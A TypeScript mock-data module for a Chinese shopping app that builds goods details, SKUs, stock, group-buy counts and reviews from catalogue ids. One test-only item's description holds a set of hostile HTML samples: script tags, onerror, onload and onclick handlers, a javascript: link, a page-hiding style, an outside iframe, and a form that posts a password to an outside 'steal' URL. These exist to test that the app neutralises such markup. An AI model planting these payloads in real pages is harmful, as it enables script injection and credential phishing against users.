// The goods detail of a catalogue series with its SKUs, their prices and
// stock, and its reviews. The detail is drawn from its id, so every run
// serves the same specs, attributes and SKUs:
// - specs: 1 + id % 4; attributes: none (id % 3 = 0), three sizes (1), two flavours (2)
// - a SKU's stock is 0 when (7·spec + 3·attribute + id) % 5 = 0, and for every SKU when id % 11 = 4
// - a SKU's group is full when (spec + attribute + id) % 4 = 0
// - id % 5 = 0: the last spec's first SKU is off sale (status 0) at half price
// - reviews: none when id % 5 = 0, else 20 + id % 30, ratings 3, 2, 1 in turn,
//   after the reviews buyers wrote on their orders, newest first
// - stock and group places: less what orders hold (orders.ts `heldUnits`);
//   `is_join` 1 where the reader holds a paid place in the running group
// The description of the markup sample (catalogue `MARKUP_SAMPLE_ID`, which only
// tests open) carries hostile markup, which the app must draw inert.
import { MARKUP_SAMPLE_ID, SELLERS, catalogue, dateTimeText, endAt, findGoods, pictureUrl, resellerOf, samplePicture, shopLogo, type CatalogueGoods } from './catalogue'
import type { Users } from './account'
import { heldUnits, type OrderData } from './orders'

const SIZES = ['S', 'M', 'L']
const FLAVOURS = ['原味', '香辣']
const SPEC_NAMES = ['经典款', '升级款', '礼盒款', '旅行装']

const cents = (text: string): number => Math.round(Number(text.replace(/,/g, '')) * 100)

/** 129990 → "1,299.90". */
function money(c: number): string {
  const whole = String(Math.floor(c / 100)).replace(/\B(?=(\d{3})+$)/g, ',')
  return `${whole}.${String(c % 100).padStart(2, '0')}`
}

const pictureOf = samplePicture

function attributesOf(g: CatalogueGoods) {
  const names = g.id % 3 === 0 ? [] : g.id % 3 === 1 ? SIZES : FLAVOURS
  return names.map((name, i) => ({ goods_attribute_id: g.id * 10 + i + 1, name }))
}

function description(g: CatalogueGoods): string {
  const clean = [
    `<h3>${g.name}</h3>`,
    '<p>精选好物，产地直发。<b>七天无理由</b>，支持验货后签收。</p>',
    `<p><img src="/files/goods/${g.id === MARKUP_SAMPLE_ID ? catalogue()[0].id : g.id}.jpg" alt="细节图" width="600"></p>`,
    '<ul><li>规格齐全</li><li>正品保障</li></ul>',
    '<table><tr><th>产地</th><td>见包装</td></tr><tr><th>保质期</th><td>12个月</td></tr></table>',
    '<p><a href="/pages/index/hot">看看今日爆款</a> · <a href="https://outside.example/promo">站外活动</a></p>',
  ]
  if (g.id !== MARKUP_SAMPLE_ID) return clean.join('')
  return [
    ...clean,
    // hostile markup: none of it may run, load or take over the page
    '<script>window.__xss = "script"</script>',
    '<img src="x" onerror="window.__xss = \'img onerror\'">',
    '<a href="javascript:window.__xss=\'javascript link\'">点我领红包</a>',
    '<svg onload="window.__xss = \'svg onload\'"><circle r="4"></circle></svg>',
    '<style>body { display: none !important; }</style>',
    '<iframe src="https://outside.example/frame"></iframe>',
    '<form action="https://outside.example/steal"><input name="pw" placeholder="密码"><button>提交</button></form>',
    '<p style="position:fixed;inset:0;background:red" onclick="window.__xss=\'onclick\'">限时特惠</p>',
    '<img src="http://outside.example/track.gif" alt="">',
  ].join('')
}

/**
 * The goods detail of a catalogue series. `held` tells what orders hold of a
 * SKU and `joined` whether the reader holds a place in its group (the goods
 * detail route passes them; checkout counts them itself).
 */
export function goodsDetail(g: CatalogueGoods, origin: string, collected: boolean, held?: (skuId: number) => { stock: number; places: number }, joined?: (skuId: number) => boolean) {
  const seller = SELLERS.find((s) => s.id === g.sellerId) ?? SELLERS[0]
  const reseller = resellerOf(g, origin)
  const specCount = 1 + (g.id % 4)
  const attrs = attributesOf(g)
  const base = cents(g.price)
  const goods = Array.from({ length: specCount }, (_, si) => ({
    goods_id: g.id * 10 + si,
    goods_name: `${SPEC_NAMES[si]}`,
    thumb: pictureOf(g.id + si, origin),
    original_price: money(Math.round(cents(g.directPrice) * 1.5)),
  }))
  const allOut = g.id % 11 === 4
  const skus = goods.flatMap((spec, si) => (attrs.length ? attrs.map((a, ai) => [a.goods_attribute_id, ai + 1]) : [[0, 0]]).map(([attrId, ai]) => {
    const factor = 1 + 0.1 * si + 0.05 * Math.max(0, ai - 1)
    const offSale = g.id % 5 === 0 && si === specCount - 1 && ai <= 1
    const full = g.groupSize > 0 && (si + ai + g.id) % 4 === 0
    const id = g.id * 100 + si * 10 + ai
    const taken = held?.(id) ?? { stock: 0, places: 0 }
    const stock = allOut || (7 * si + 3 * ai + g.id) % 5 === 0 ? 0 : 20 + ((si * 13 + ai * 7 + g.id) % 80)
    return {
      id,
      goods_id: spec.goods_id,
      goods_attribute_id: attrId,
      status: offSale ? 0 : 1,
      price: money(Math.round(base * (offSale ? 0.5 : factor))),
      direct_price: money(Math.round(cents(g.directPrice) * factor)),
      cost_price: money(Math.round(cents(g.costPrice) * factor)),
      stock_count: Math.max(0, stock - taken.stock),
      buy_rule: g.groupSize,
      buy_count: full ? g.groupSize : Math.min(g.buyCount + taken.places, g.groupSize),
      is_join: joined?.(id) ? 1 : 0,
    }
  }))
  const thumb = pictureUrl(g, origin)
  return {
    goods_series_id: g.id,
    series_name: g.name,
    thumb,
    images: [0, 1, 2].map((i) => ({ image: pictureOf(g.id + i, origin) })).filter((x) => x.image),
    content: description(g),
    seo: g.id % 2 === 0 ? { title: `${g.name} - 栗雀商城` } : null,
    buy_time: dateTimeText(endAt(g)),
    rebate_min: g.rebateMin,
    rebate_max: g.rebateMax,
    is_import: g.imported ? 1 : 0,
    place: g.imported && g.id % 2 === 0 ? '日本' : '',
    is_tax: g.imported ? 2 : 1,
    is_resell: g.resell,
    sale_count: g.saleCount,
    // bulk-buy goods: the B2B store's flag and minimum order quantity
    is_demand: g.demand,
    min_count: g.minCount,
    express_fee: g.id % 3 === 0 ? '0.00' : '8.00',
    spec_name: '规格',
    attribute_name: g.id % 3 === 1 ? '尺码' : '口味',
    is_collect: collected ? 1 : 0,
    seller_id: seller.id,
    seller: { title: seller.name, logo: shopLogo(seller.id, origin), goods_count: catalogue().filter((x) => x.sellerId === seller.id).length },
    user: reseller ? { user_id: reseller.id, avatar: reseller.avatar, nickname: reseller.nickname } : null,
    goods,
    attribute: attrs,
    goods_sku: skus,
    gr_5: g.name,
    gr_7: thumb,
  }
}

const RATINGS = [3, 2, 1]
const REVIEW_TEXTS = ['东西很好，包装完整，物流很快。', '还可以，和描述基本一致。', '一般般，有点小瑕疵。', '第二次回购了，值得推荐！']

export function reviewsOf(g: CatalogueGoods, origin: string) {
  const n = g.id % 5 === 0 ? 0 : 20 + (g.id % 30)
  const day = Date.UTC(2026, 10, 30)
  return Array.from({ length: n }, (_, i) => ({
    user: { ava9: pictureOf(g.id + i, origin), n9: `买家${(i * 37 + g.id) % 1000}` },
    // older reviews first in the default order
    c_a9: dateTimeText(day - (n - i) * 3_600_000 * 7),
    app_s9: RATINGS[i % 3],
    cont9: `${REVIEW_TEXTS[i % REVIEW_TEXTS.length]}（第${i + 1}条）`,
    im9: i % 4 === 0 ? [pictureOf(g.id + i + 1, origin)] : [],
  }))
}

/** Reviews buyers wrote on their orders of the goods, newest first. */
export function writtenReviews(state: { orders: OrderData; users: Users }, goodsId: number) {
  return state.orders.list
    .flatMap((o) => o.reviews.map((r) => ({ o, r, line: o.detail.goods.find((l) => l.ogs_1 === r.o_g_i9) })))
    .filter(({ line }) => line?.ogs_4 === goodsId)
    .sort((a, b) => b.r.time - a.r.time)
    .map(({ o, r }) => {
      const buyer = state.users.get(o.userId)
      return {
        user: { ava9: buyer?.avatar ?? '', n9: buyer?.nickname ?? '' },
        c_a9: dateTimeText(r.time),
        app_s9: r.app_s9,
        cont9: r.cont9,
        im9: [...r.im9],
      }
    })
}

export type GoodsDetail = ReturnType<typeof goodsDetail>

/** The SKU an order names, with what its series says about postage and filing. */
export interface SkuInfo {
  id: number | string
  goods_series_id: number
  status: number
  price: string
  direct_price: string
  cost_price: string
  stock_count: number
  buy_rule: number
  buy_count: number
  is_join: number
  express_fee: string
  is_tax: number
  specName?: string
  attrName?: string
}

/** The SKU of a series with its spec and attribute names, as the cart shows it. */
export function skuOf(g: CatalogueGoods, skuId: number, origin: string) {
  const d = goodsDetail(g, origin, false)
  const sku = d.goods_sku.find((s) => s.id === skuId)
  if (!sku) return undefined
  const spec = d.goods.find((s) => s.goods_id === sku.goods_id)!
  const attribute = d.attribute.find((a) => a.goods_attribute_id === sku.goods_attribute_id) ?? null
  return { detail: d, sku, spec, attribute }
}

/** The SKU of an id (series id × 100 plus the spec and attribute places), as an order names it. */
export function findSku(id: unknown): SkuInfo | undefined {
  const n = Number(id)
  if (!Number.isInteger(n) || n <= 0) return undefined
  const g = findGoods(Math.floor(n / 100))
  const found = g && skuOf(g, n, '')
  if (!g || !found) return undefined
  return {
    ...found.sku,
    goods_series_id: g.id,
    express_fee: found.detail.express_fee,
    is_tax: found.detail.is_tax,
    specName: found.spec.goods_name,
    attrName: found.attribute?.name,
  }
}

/**
 * People in the running group of a catalogue SKU now, as its goods detail
 * counts them (its `buy_count`); undefined when the id names no catalogue SKU.
 */
export function groupCountOf(orders: OrderData, skuId: unknown, now = Date.now()): number | undefined {
  const n = Number(skuId)
  const g = Number.isInteger(n) ? findGoods(Math.floor(n / 100)) : undefined
  if (!g) return undefined
  return goodsDetail(g, '', false, (id) => heldUnits(orders, id, now)).goods_sku.find((k) => k.id === n)?.buy_count
}
